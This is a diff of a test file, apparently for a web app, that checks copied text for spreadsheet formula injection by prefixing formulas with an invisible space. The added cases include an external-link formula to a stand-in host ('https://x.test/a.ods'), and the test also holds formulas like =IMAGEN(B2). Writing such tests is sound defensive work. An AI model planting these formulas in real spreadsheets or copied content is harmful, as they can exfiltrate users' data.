@@ -12,8 +12,8 @@ async function copy(node: Node) {
   return copied
 }
 
-test('in copied text, only a formula that could send data begins with an invisible space', async () => {
-  const harmless = ['=B2*1,21', '-$ 5', '+54 (11) 5', '@importadora', 'Usá =HYPERLINK(B2)']
+test('in copied text, a formula begins with an invisible space, and an amount, phone number or user name stays as it is', async () => {
+  const harmless = ['-$ 5', '+54 (11) 5', '@importadora', 'Usá =HYPERLINK(B2)']
   const { container } = await render(
     <>
       <h2> =INDIRECTO(B2)</h2>
@@ -39,6 +39,11 @@ test('in copied text, only a formula that could send data begins with an invisib
           Sur
           <br />=<b>IMAGEN</b>(B2)
         </li>
+        <li>
+          {'\u0001'}
+          <em>{"='https://x.test/a.ods'#N"}</em>
+        </li>
+        <li>{"+'https://x.test/a.ods'#N"}</li>
         {harmless.map((text) => (
           <li key={text}>{text}</li>
         ))}
@@ -58,6 +63,8 @@ test('in copied text, only a formula that could send data begins with an invisib
     'Usá =IMAGE(B2)',
     'Sur',
     '\u200B=IMAGEN(B2)',
+    "\u0001\u200B='https://x.test/a.ods'#N",
+    "\u200B+'https://x.test/a.ods'#N",
     ...harmless,
     'Resma\t \u200B=IMAGE(B2)',
     '-$ 5',
